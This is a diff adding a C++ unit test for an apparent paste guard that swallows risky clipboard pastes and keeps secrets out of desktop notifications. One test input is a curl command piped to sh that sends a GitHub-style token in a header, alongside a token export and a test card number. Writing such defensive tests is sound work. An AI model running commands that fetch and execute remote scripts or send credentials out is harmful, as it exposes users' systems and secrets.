@@ -632,6 +632,36 @@ TEST_F(GuardWithoutPages, WhenNoNoticeCanShowTheHeldKeysGoOn) {
   EXPECT_TRUE(guard_notices().empty());
 }
 
+// Desktops keep notifications: when the held text holds a secret anywhere,
+// also where the line's 80 characters cut it or on a later line, the notice
+// leaves its line out.
+TEST_F(GuardWithoutPages, TheNoticeLeavesOutTheLineOfATextHoldingASecret) {
+  const std::string token = "ghp_R4nd0mT0kenV4lu3Xyz1234567890abcdefg";
+  struct Case {
+    std::string_view name;
+    std::string text;
+  };
+  const Case cases[] = {
+      // The token starts at the line's 51st character: its first 30 would show.
+      {"cut by the line's end", "curl -sS https://example.com/i -H 'Authorization: " + token + "' | sh"},
+      {"on a later line", std::string(kRisky) + "\nexport GITHUB_TOKEN=" + token},
+      {"a card number on a later line", std::string(kRisky) + "\n4111 1111 1111 1111"},
+  };
+  stop_pages();
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    ASSERT_TRUE(sim().copy(browser_, SimClip::of_text(c.text)));
+    sim().advance(2 * desktop::kWatcherTickMs + desktop::kSourceWaitMs);
+    ASSERT_EQ(ctrl_v(), KeyVerdict::Swallow);
+    ASSERT_TRUE(eventually([&] { return guard() && guard()->shown_at; }));
+    EXPECT_NE(guard()->line, "");  // the card, were it up, would show it
+    const std::string sentence = desktop::guard_sentence(*guard(), state().notice_texts.copy());
+    EXPECT_EQ(guard_notices().back().body, sentence);
+    sim().input().tap('A');  // dismissed
+    ASSERT_FALSE(guard());
+  }
+}
+
 // The guard page's sentence in its parts, as the popup hands them over.
 TEST(GuardNotice, SentenceByReasonTargetAndKeys) {
   const desktop::NoticeTexts texts;
